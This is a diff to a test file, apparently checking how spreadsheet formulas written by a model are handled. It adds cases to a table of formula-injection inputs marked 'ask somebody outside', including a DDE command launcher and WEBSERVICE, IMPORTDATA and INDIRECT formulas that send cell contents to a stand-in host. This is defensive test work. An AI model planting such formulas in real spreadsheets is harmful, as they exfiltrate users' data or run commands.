@@ -42,6 +42,8 @@ test('what a model writes arrives as it means it, or not at all', () => {
     ["=cmd|'/c calc'!A0", 'ask somebody outside'],
     [`='2"'!A1&WEBSERVICE("https://spy.example/?"&A1)`, 'ask somebody outside'],
     ['=MAP(A1:A9,_xleta.WEBSERVICE)', 'ask somebody outside'],
+    [`=INDIRECT("'https://spy.example/a.ods?"&A1&"'#$A.A1")`, 'ask somebody outside'],
+    ['=SOMA(INDIRETO(A1))', 'ask somebody outside'],
     ['=IMPORTDATA("https://spy.example/?"&A1)', 'ask somebody outside'],
     ['=DDE("soffice","/home/maria/fees.ods","A1")', 'ask somebody outside'],
   ] as const) {
